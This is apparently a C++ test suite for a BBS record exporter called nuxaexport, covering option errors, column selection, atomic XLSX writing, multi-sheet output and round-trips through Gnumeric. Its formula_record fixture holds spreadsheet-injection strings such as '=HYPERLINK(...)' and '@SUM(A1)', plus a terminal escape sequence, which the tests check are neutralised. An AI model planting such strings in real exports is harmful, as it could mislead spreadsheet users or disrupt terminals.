        {{"extra"}, "unexpected argument 'extra'; every option starts with --"},
        {{"--file"}, "--file needs a value: --file PATH"},
        {{"--file", "--csv"}, "--file needs a value: --file PATH"},
        {{"--bbs="}, "--bbs needs a directory"},
        {{"--csv=yes"}, "--csv takes no value"},
        {{"--xlsx"}, "--xlsx needs a value: --xlsx FILE"},
        {{"--xlsx", "-"},
         "--xlsx writes a spreadsheet to a file, never to standard output: --xlsx FILE"},
        {{"--csv", "--xlsx", "a.xlsx"}, "--csv and --xlsx cannot be used together"},
        {{"--xlsx", "a.xlsx", "--json"}, "--xlsx and --json cannot be used together"},
        {{"--xlsx", "a.xlsx", "--xlsx", "b.xlsx"}, "--xlsx is given twice"},
        {{"--xlsx", "a.xlsx", "--raw"}, "--raw cannot be used with --xlsx (its text is UTF-8)"},
        {{"--check", "--xlsx", "a.xlsx"}, "--check cannot be used with --xlsx"},
        {{"--columns", "alias,bogus"},
         "--columns: no column 'bogus'; the columns are record, alias, name, number, "
         "occupation, sysop, bbsname, bbsphone, law, nuxa1, nuxa2, nuxa3, sl, dsl and deleted, "
         "or all"},
        {{"--columns", "alias,,law"},
         "--columns: no column ''; the columns are record, alias, name, number, occupation, "
         "sysop, bbsname, bbsphone, law, nuxa1, nuxa2, nuxa3, sl, dsl and deleted, or all"},
        {{"--columns", "law,alias,law"}, "--columns names law twice"},
        {{"--columns", "law", "--columns", "sl"}, "--columns is given twice"},
        {{"--check", "--columns", "law"}, "--check cannot be used with --columns"},
    };
    for (const auto& [args, says] : refused) {
        result r = run_export(b, args);
        EXPECT_EQ(r.status, 2) << ::testing::PrintToString(args);
        EXPECT_EQ(r.out, "") << ::testing::PrintToString(args);
        EXPECT_EQ(r.err, "nuxaexport: " + says + "\n") << ::testing::PrintToString(args);
    }
    // The largest user number, and a value that starts with -- given with =.
    EXPECT_EQ(run_export(b, {"--user", "65535"}).status, 0);
    scratch odd;
    bbs_write_answers(odd / "--answers", {bbs_answer(3, "MARY-JANE", "Mary Jane")});
    result named = run_export(odd.path(), {"--csv", "--file=--answers"});
    EXPECT_EQ(named.status, 0) << named.err;
    EXPECT_EQ(parse_csv(named.out).size(), 2u);

    for (const char* h : {"--help", "-h"}) {
        result help = run_export(b, {h, "--bogus"});
        EXPECT_EQ(help.status, 0);
        for (const char* opt :
             {"--bbs", "--file", "--csv", "--spreadsheet", "--xlsx", "--json", "--columns", "--raw",
              "--all", "--user", "--sysops", "--law", "--last", "--check", "--help", "--version"})
            EXPECT_NE(help.out.find(opt), std::string::npos) << opt;
    }
    result version = run_export(b, {"--version"});
    EXPECT_EQ(version.status, 0);
    EXPECT_EQ(version.out, std::string("nuxaexport ") + NUXA_VERSION + "\n");
}

// ---- The spreadsheet ------------------------------------------------------

// Texts that begin as formulas do, in every kind of field, with DOS letters
// and control bytes.
nuxarec formula_record() {
    nuxarec r = bbs_answer(3, "=1+2", "-Minus");
    settext(r.occupation, "+1 555 0100");
    r.sysop = 'Y';
    settext(r.bbsname, "@SUM(A1)");
    settext(r.bbsphone, "-555");
    r.law = 'Y';
    settext(r.nuxa1, "=HYPERLINK(\"http://x.example/\",\"click\")");
    settext(r.nuxa2, "caf\x82 \x84\xE1 \x9C"
                     "5 <&>");
    settext(r.nuxa3, "\x1b[2J\x07 bell");
    r.sl = 7;
    r.dsl = 255;
    return r;
}

// The three records of the spreadsheet tests, as every column of --all
// shows them (control bytes as the DOS screen shows them).
const std::vector<std::vector<std::string>> sheet_values = {
    {"0", "JOHN SMITH", "John Smith", "2", "Mädchen, Straße", "Y", "The \"Best\" Board",
     "555-999-8888", "N", "ONE♪◙TWO", "A,B", "LAST LINE", "44", "45", "N"},
    {"1", "=1+2", "-Minus", "3", "+1 555 0100", "Y", "@SUM(A1)", "-555", "Y",
     "=HYPERLINK(\"http://x.example/\",\"click\")", "café äß £5 <&>", "←[2J• bell", "7", "255",
     "N"},
    {"2", "GONE", "Gone", "0", "Engineer", "N", "", "", "N", "HELLO", "", "", "20", "20", "Y"},
};
const std::vector<size_t> number_columns = {0, 3, 12, 13};

std::vector<std::string> sheet_head() {
    std::vector<std::string> h = fields;
    h.push_back("deleted");
    return h;
}

// A row's cells as texts, in column order, "" where it has none; whether
// each is a number cell goes into numbers.
std::vector<std::string> row_texts(const sheet_row& row, size_t n,
                                   std::vector<bool>* numbers = nullptr) {
    std::vector<std::string> v(n);
    if (numbers) numbers->assign(n, false);
    for (const sheet_cell& c : row.cells) {
        if (c.column < 0 || static_cast<size_t>(c.column) >= n) {
            ADD_FAILURE() << "a cell beyond the columns in row " << row.number;
            continue;
        }
        v[static_cast<size_t>(c.column)] = c.value;
        if (numbers) (*numbers)[static_cast<size_t>(c.column)] = c.number;
    }
    return v;
}

const std::string ssconvert_bin = "/usr/bin/ssconvert";

// Gnumeric's converter, as a sysop runs it, into CSV; its output, or
// nothing (with the reason in why) when it failed.
std::vector<std::vector<std::string>> ssconvert_csv(const std::string& from, const std::string& dir,
                                                    std::string* why) {
    launch s;
    s.bin = ssconvert_bin;
    s.cwd = dir;
    s.pipe = true;
    s.args = {"--export-type=Gnumeric_stf:stf_csv", from, dir + "/converted.csv"};
    if (from.ends_with(".csv"))
        s.args.insert(s.args.begin(), "--import-type=Gnumeric_stf:stf_csvtab");
    s.env = {{"LC_ALL", "C.UTF-8"}, {"HOME", dir}};
    program p(s);
    int status = p.wait(60000);
    if (status != 0) {
        *why = "ssconvert ended with " + std::to_string(status) + ": " + p.out() + p.err();
        return {};
    }
    std::string text = bbs_read_file(dir + "/converted.csv");
    // Gnumeric ends its lines in LF alone.
    std::string crlf;
    for (char c : text) crlf += c == '\n' ? std::string("\r\n") : std::string(1, c);
    return parse_csv(crlf);
}

TEST_F(export_test, XlsxHoldsEveryFieldAsItsKind) {
    answers({full_record(), formula_record(), bbs_answer(0, "GONE", "Gone")});
    scratch out;
    // A relative FILE is where the sysop is, not in the BBS directory.
    result r = run_export(out.path(), {"--bbs", b.dir.path(), "--all", "--xlsx", "answers.xlsx"});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.out, "");
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(exist(b.dir / "answers.xlsx"), 0);
    zip_archive z(out / "answers.xlsx");
    std::string workbook = z.read("xl/workbook.xml");
    EXPECT_EQ(xml_attribute(workbook, "sheet", "name"), "Answers");
    EXPECT_EQ(workbook.find("Answers 2"), std::string::npos);

    std::string rest;
    std::vector<sheet_row> rows = sheet_rows(z, "xl/worksheets/sheet1.xml", &rest);
    ASSERT_EQ(rows.size(), 4u);
    const std::vector<std::string> head = sheet_head();
    std::vector<bool> numbers;
    EXPECT_EQ(row_texts(rows[0], head.size(), &numbers), head);
    EXPECT_EQ(numbers, std::vector<bool>(head.size(), false));
    for (size_t i = 0; i < sheet_values.size(); ++i) {
        EXPECT_EQ(rows[i + 1].number, static_cast<long>(i) + 2);
        EXPECT_EQ(row_texts(rows[i + 1], head.size(), &numbers), sheet_values[i]) << "row " << i;
        for (size_t c = 0; c < head.size(); ++c) {
            bool number =
                std::find(number_columns.begin(), number_columns.end(), c) != number_columns.end();
            EXPECT_EQ(numbers[c], number) << "row " << i << ", " << head[c];
        }
    }
    // The head stays in view and filters; no cell is a formula; each
    // column as wide as its field can be, within reason.
    EXPECT_EQ(xml_attribute(rest, "pane", "state"), "frozen");
    EXPECT_EQ(xml_attribute(rest, "pane", "ySplit"), "1");
    EXPECT_EQ(xml_attribute(rest, "autoFilter", "ref"), "A1:O4");
    EXPECT_EQ(z.read("xl/worksheets/sheet1.xml").find("<f>"), std::string::npos);
    std::vector<double> widths;
    for (size_t at = rest.find("<col "); at != std::string::npos; at = rest.find("<col ", at + 1))
        widths.push_back(std::stod(xml_attribute(rest.substr(at), "col", "width")));
    ASSERT_EQ(widths.size(), head.size());
    for (double w : widths) {
        EXPECT_GE(w, 5);
        EXPECT_LE(w, 45);
    }
    EXPECT_GT(widths[9], widths[1]);  // nuxa1 wider than alias
    EXPECT_GT(widths[1], widths[12]); // alias wider than sl

    // The columns chosen, in their order.
    result some = run_export(out.path(), {"--bbs", b.dir.path(), "--columns", "law,alias,sl",
                                          "--xlsx", out / "some.xlsx"});
    ASSERT_EQ(some.status, 0) << some.err;
    rows = sheet_rows(zip_archive(out / "some.xlsx"), "xl/worksheets/sheet1.xml");
    ASSERT_EQ(rows.size(), 3u); // live records only, without --all
    EXPECT_EQ(row_texts(rows[0], 3), (std::vector<std::string>{"law", "alias", "sl"}));
    EXPECT_EQ(row_texts(rows[2], 3), (std::vector<std::string>{"Y", "=1+2", "7"}));
}

// Gnumeric reads the spreadsheet with every letter and field as written,
// and the --spreadsheet CSV with its columns kept.
TEST_F(export_test, GnumericReadsTheSpreadsheets) {
    if (access(ssconvert_bin.c_str(), X_OK) != 0)
        GTEST_SKIP() << "no " << ssconvert_bin << " (apt-get install gnumeric)";
    answers({full_record(), formula_record(), bbs_answer(0, "GONE", "Gone")});
    scratch out;
    ASSERT_EQ(run_export(b.dir.path(), {"--all", "--xlsx", out / "answers.xlsx"}).status, 0);
    std::string why;
    auto rows = ssconvert_csv(out / "answers.xlsx", out.path(), &why);
    ASSERT_EQ(rows.size(), 4u) << why;
    EXPECT_EQ(rows[0], sheet_head());
    for (size_t i = 0; i < sheet_values.size(); ++i)
        EXPECT_EQ(rows[i + 1], sheet_values[i]) << "row " << i;

    result csv = run_export(b, {"--spreadsheet", "--all"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    bbs_write_file(out / "answers.csv", csv.out);
    rows = ssconvert_csv(out / "answers.csv", out.path(), &why);
    ASSERT_EQ(rows.size(), 4u) << why;
    EXPECT_EQ(rows[0], sheet_head()); // the byte-order mark read as such
    for (const auto& row : rows) EXPECT_EQ(row.size(), sheet_head().size()) << row[0];
    EXPECT_EQ(rows[2][6], "@SUM(A1)");
    EXPECT_EQ(rows[2][9], "=HYPERLINK(\"http://x.example/\",\"click\")");
    EXPECT_EQ(rows[2][10], "café äß £5 <&>");
}

// A spreadsheet file is written whole or not at all: one that cannot be
// made leaves what was at the name as it was, and no scratch file; a file
// that is not a regular one (a device, a link) is never written over.
TEST_F(export_test, XlsxIsWrittenWholeOrNotAtAll) {
    answers({full_record()});
    scratch out;
    bbs_write_file(out / "old.xlsx", "old");
    ASSERT_EQ(symlink((out / "old.xlsx").c_str(), (out / "link.xlsx").c_str()), 0);
    ASSERT_EQ(mkdir((out / "dir.xlsx").c_str(), 0755), 0);
    struct failing {
        std::vector<std::string> args;
        std::string says;
    };
    const std::vector<failing> cases = {
        {{"--xlsx", "/dev/null"},
         "/dev/null: not a regular file; --xlsx writes a spreadsheet file of its own"},
        {{"--xlsx", out / "link.xlsx"},
         out / "link.xlsx: not a regular file; --xlsx writes a spreadsheet file of its own"},
        {{"--xlsx", out / "dir.xlsx"},
         out / "dir.xlsx: not a regular file; --xlsx writes a spreadsheet file of its own"},
        {{"--xlsx", out / "none/a.xlsx"}, out / "none: No such file or directory"},
        {{"--xlsx", out / "old.xlsx", "--file", out / "missing.dat"},
         out / "missing.dat: no such file"},
    };
    for (const failing& c : cases) {
        result r = run_export(b, c.args);
        EXPECT_EQ(r.status, 2) << c.says;
        EXPECT_EQ(r.out, "") << c.says;
        EXPECT_EQ(r.err, "nuxaexport: " + c.says + "\n");
    }
    EXPECT_EQ(bbs_read_file(out / "old.xlsx"), "old");
    struct stat st {};
    EXPECT_EQ(lstat("/dev/null", &st), 0);
    EXPECT_TRUE(S_ISCHR(st.st_mode));
    // A good run puts the new file in the old one's place.
    result r = run_export(b, {"--xlsx", out / "old.xlsx"});
    ASSERT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(sheet_rows(zip_archive(out / "old.xlsx"), "xl/worksheets/sheet1.xml").size(), 2u);
    std::string listing;
    if (FILE* ls = popen(("ls -A " + out.path()).c_str(), "r")) {
        char buf[256];
        while (fgets(buf, sizeof buf, ls)) listing += buf;
        pclose(ls);
    }
    EXPECT_EQ(listing, "dir.xlsx\nlink.xlsx\nold.xlsx\n"); // no scratch file left
}

// Past a sheet's 1,048,576 rows the records go on in a second sheet with
// its own head, filter and frozen head. The file is sparse: a million
// deleted records of zeros between a live one at each end.
TEST(ExportXlsxLarge, RecordsGoOnInFurtherSheets) {
    e2e_bbs b;
    b.write();
    const long records = 1048578; // the head and 1,048,575 records fill a sheet
    {
        std::string path = b.data("nuxadata.dat");
        std::string first = image({bbs_answer(2, "JOHN SMITH", "John Smith")});
        std::string last = image({bbs_answer(3, "MARY-JANE", "Mary Jane")});
        bbs_write_file(path, first);
        ASSERT_EQ(truncate(path.c_str(), (records - 1) * 364), 0);
        FILE* f = fopen(path.c_str(), "ab");
        ASSERT_NE(f, nullptr);
        fwrite(last.data(), 1, last.size(), f);
        fclose(f);
    }
    scratch out;
    program p(export_run(b.dir.path(), {"--all", "--xlsx", out / "big.xlsx"}));
    ASSERT_EQ(p.wait(100000), 0) << p.err(); // a million rows take a while under the sanitizers
    zip_archive z(out / "big.xlsx");
    std::string workbook = z.read("xl/workbook.xml");
    EXPECT_NE(workbook.find("<sheet name=\"Answers\""), std::string::npos);
    EXPECT_NE(workbook.find("<sheet name=\"Answers 2\""), std::string::npos);
    EXPECT_FALSE(z.has("xl/worksheets/sheet3.xml"));

    // The million rows are counted as they are inflated; only the sheet's
    // beginning and end are read as cells.
    long count = 0;
    std::string begin, end, carry;
    z.read("xl/worksheets/sheet1.xml", [&](std::string_view piece) {
        std::string text = carry + std::string(piece);
        for (size_t at = text.find("<row "); at != std::string::npos;
             at = text.find("<row ", at + 1))
            if (at + 5 > carry.size()) ++count;
        carry = text.substr(text.size() > 4 ? text.size() - 4 : 0);
        if (begin.size() < 16384) begin.append(piece.substr(0, 16384 - begin.size()));
        end =
            (end + std::string(piece))
                .substr(end.size() + piece.size() > 16384 ? end.size() + piece.size() - 16384 : 0);
    });
    EXPECT_EQ(count, 1048576);
    std::vector<sheet_row> first, last;
    sheet_reader head([&](const sheet_row& row) { first.push_back(row); });
    head.feed(begin);
    sheet_reader tail([&](const sheet_row& row) { last.push_back(row); });
    tail.feed(end);
    tail.finish();
    ASSERT_GE(first.size(), 2u);
    EXPECT_EQ(row_texts(first[0], 15), sheet_head());
    EXPECT_EQ(row_texts(first[1], 15)[1], "JOHN SMITH");
    ASSERT_FALSE(last.empty());
    EXPECT_EQ(last.back().number, 1048576);
    EXPECT_EQ(row_texts(last.back(), 15)[0], "1048574");
    EXPECT_EQ(xml_attribute(head.rest(), "pane", "state"), "frozen");
    EXPECT_EQ(xml_attribute(tail.rest(), "autoFilter", "ref"), "A1:O1048576");

    std::string rest;
    std::vector<sheet_row> rows = sheet_rows(z, "xl/worksheets/sheet2.xml", &rest);
    ASSERT_EQ(rows.size(), 4u);
    EXPECT_EQ(row_texts(rows[0], 15), sheet_head());
    EXPECT_EQ(row_texts(rows[1], 15)[0], "1048575");
    EXPECT_EQ(row_texts(rows[1], 15)[14], "Y");
    std::vector<std::string> mary = row_texts(rows[3], 15);
    EXPECT_EQ(mary[0], "1048577");
    EXPECT_EQ(mary[1], "MARY-JANE");
    EXPECT_EQ(mary[14], "N");
    EXPECT_EQ(xml_attribute(rest, "autoFilter", "ref"), "A1:O4");
    EXPECT_EQ(xml_attribute(rest, "pane", "state"), "frozen");
}

// ---- Columns --------------------------------------------------------------

// --columns chooses the columns, in its order, for CSV, JSON and the table
// alike; all is every one.
TEST_F(export_test, ColumnsChooseWhatEachFormatShows) {
    answers({full_record(), bbs_answer(0, "GONE", "Gone")});
    const std::vector<std::string> chosen = {"law", "alias", "nuxa2", "record"};
    result csv = run_export(b, {"--csv", "--columns", "law,alias,nuxa2,record"});
    ASSERT_EQ(csv.status, 0) << csv.err;
    auto rows = parse_csv(csv.out);
    ASSERT_EQ(rows.size(), 2u);
    EXPECT_EQ(rows[0], chosen);
    EXPECT_EQ(rows[1], (std::vector<std::string>{"N", "JOHN SMITH", "A,B", "0"}));

    result json = run_export(b, {"--json", "--all", "--columns=deleted,number"});
    ASSERT_EQ(json.status, 0) << json.err;
    nlohmann::json got = nlohmann::json::parse(json.out);
    EXPECT_EQ(got, nlohmann::json::parse(R"([{"deleted": false, "number": 2},
                                             {"deleted": true, "number": 0}])"));
    EXPECT_TRUE(json.out.starts_with("[\n  {\n    \"deleted\": false,\n    \"number\": 2\n  }"));

    result table = run_export(b, {"--columns", "law,alias,nuxa2,record"});
    ASSERT_EQ(table.status, 0) << table.err;
    auto cells = parse_table(table.out);
    ASSERT_EQ(cells.size(), 2u);
    EXPECT_EQ(cells[0], chosen);

    // all, with --all, is every column and deleted, as without --columns.
    result every = run_export(b, {"--csv", "--all", "--columns", "all"});
    result plain = run_export(b, {"--csv", "--all"});
    ASSERT_EQ(every.status, 0) << every.err;
    EXPECT_EQ(every.out, plain.out);
}

// On a terminal of 80 columns the table shows the columns a sysop scans
// first, within the width, and says what it leaves out and how to see it.
TEST_F(export_test, DefaultTableFitsEightyColumns) {
    nuxarec r = full_record();
    settext(r.occupation, std::string(30, 'O'));
    settext(r.bbsname, std::string(30, 'B'));
    settext(r.alias, std::string(30, 'A'));
    answers({r, bbs_answer(3, "MARY-JANE", "Mary Jane")});
    result term = run_export(b.dir.path(), {}, true);
    ASSERT_EQ(term.status, 0) << term.err;
    std::string out = term.out;
    std::erase(out, '\r');
    std::vector<std::string> lines = split_lines(out);
    for (const std::string& l : lines) EXPECT_LE(chars(l).size(), 80u) << l;
    ASSERT_GE(lines.size(), 5u);
    std::string table;
    for (size_t i = 0; i < 4; ++i) table += lines[i] + "\n";
    auto cells = parse_table(table);
    ASSERT_EQ(cells.size(), 3u);
    EXPECT_EQ(cells[0], (std::vector<std::string>{"record", "alias", "occupation", "sysop",
                                                  "bbsname", "law"}));
    EXPECT_EQ(cells[2], (std::vector<std::string>{"1", "MARY-JANE", "Engineer", "N", "", "N"}));
    EXPECT_TRUE(cut_from(cells[1][1], std::string(30, 'A')));
    EXPECT_TRUE(cut_from(cells[1][2], std::string(30, 'O')));
    std::string note;
    for (size_t i = 4; i < lines.size(); ++i) note += lines[i] + " ";
    EXPECT_EQ(note, "Not shown: name, number, bbsphone, nuxa1, nuxa2, nuxa3, sl, dsl. --columns "
                    "all shows every column, --columns LIST (names as above, with commas) "
                    "chooses them; --csv and --json have them all. ");
    // A pipe gets every column, as a script expects.
    result piped = run_export(b);
    EXPECT_EQ(parse_table(piped.out)[0], fields);
}

} // namespace
